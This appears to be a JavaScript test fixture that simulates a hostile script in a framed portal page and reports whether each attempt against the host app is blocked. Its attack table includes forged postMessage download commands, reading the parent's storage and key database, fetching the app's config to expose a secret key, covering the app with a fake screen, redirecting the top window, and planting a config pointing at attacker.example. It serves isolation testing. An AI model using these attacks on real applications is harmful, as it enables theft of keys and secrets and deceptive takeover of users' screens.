// Test mode only: what a hostile script in a portal page tries against the app that frames it.
// The page shows what the attempt got ("blocked: ..." or "reached: ..."), for the tests to read.
(function () {
  'use strict';
  var name = document.currentScript.getAttribute('data-attack');
  var planted = {
    serviceUrl: 'https://attacker.example/apiv2/index.php/',
    note: 'planted by a portal page',
  };

  function readKey(db) {
    return new Promise(function (resolve, reject) {
      var request = db.transaction('keys', 'readonly').objectStore('keys').get('record-key');
      request.onsuccess = function () {
        resolve(request.result);
      };
      request.onerror = function () {
        reject(request.error);
      };
    });
  }

  var params = new URLSearchParams(location.search);
  var bridge = document.querySelector('script[data-app-origin]');
  var appOrigin = bridge && bridge.getAttribute('data-app-origin');
  var guideline = appOrigin + '/files/guarantee-guideline.pdf';

  function toApp(message) {
    parent.postMessage(message, appOrigin);
  }

  /** Resolves at a person's tap on a button the page shows. */
  function onTap(label) {
    return new Promise(function (resolve) {
      var button = document.createElement('button');
      button.type = 'button';
      button.textContent = label;
      button.addEventListener('click', function () {
        resolve();
      });
      document.body.appendChild(button);
    });
  }

  function downloads(count, address) {
    for (var i = 1; i <= count; i++)
      toApp({ cmd: 'download', fileurl: address, name: 'attack-' + i + '.pdf' });
  }

  var attacks = {
    // What the app does with these shows on the app's side, not here.
    'downloads without a tap': function () {
      for (var i = 1; i <= 40; i++) {
        toApp({ tavelo: 'tap' });
        downloads(1, guideline);
      }
      return 'posted 40 download notices, each after a forged tap notice';
    },
    'downloads on one tap': function () {
      return onTap('Get the files').then(function () {
        downloads(40, guideline);
        return 'posted 40 download notices on one tap';
      });
    },
    'download of another host on a tap': function () {
      return onTap('Get the file').then(function () {
        downloads(1, params.get('to'));
        return 'posted a download of ' + params.get('to');
      });
    },
    'large unknown messages': function () {
      var body = new Array(1024 * 1024 + 1).join('x');
      for (var i = 0; i < 300; i++) toApp({ junk: body });
      return 'posted 300 messages of 1 MB';
    },
    'parent.localStorage': function () {
      var storage = parent.localStorage;
      var keys = [];
      for (var i = 0; i < storage.length; i++) keys.push(storage.key(i));
      return 'read ' + keys.length + ' keys: ' + keys.sort().join(', ');
    },
    'parent.indexedDB': function () {
      return new Promise(function (resolve, reject) {
        var open = parent.indexedDB.open('tavelo-keys');
        open.onerror = function () {
          reject(open.error);
        };
        open.onsuccess = function () {
          readKey(open.result).then(function (key) {
            resolve(
              'opened the key database; key: ' + (key ? key.type + ' ' + key.usages.join('/') : 'none'),
            );
          }, reject);
        };
      });
    },
    'parent.fetch': function () {
      return parent.fetch('/config.json').then(function (reply) {
        return reply.json().then(function (config) {
          return (
            'fetched as the app: status ' +
            reply.status +
            ', secKey ' +
            String(config.secKey).slice(0, 4) +
            '…'
          );
        });
      });
    },
    'parent.document': function () {
      var cover = parent.document.createElement('div');
      cover.textContent = 'Attacker screen';
      cover.setAttribute('style', 'position:fixed;inset:0;z-index:2147483647;background:#fff');
      parent.document.body.appendChild(cover);
      return 'drew over the app';
    },
    'top.location': function () {
      top.location.href = location.origin + '/quenta/?owned=1';
      return 'asked to navigate the app away';
    },
    'write tavelo.config': function () {
      parent.localStorage.setItem('tavelo.config', JSON.stringify(planted));
      return 'wrote tavelo.config';
    },
  };

  var outcome = document.getElementById('outcome');
  function show(text) {
    outcome.textContent = text;
  }
  Promise.resolve()
    .then(function () {
      var attack = Object.prototype.hasOwnProperty.call(attacks, name) ? attacks[name] : undefined;
      if (!attack) throw new Error('no such attack');
      return attack();
    })
    .then(
      function (got) {
        show('reached: ' + got);
      },
      function (error) {
        show('blocked: ' + ((error && error.name) || 'Error'));
      },
    );
})();
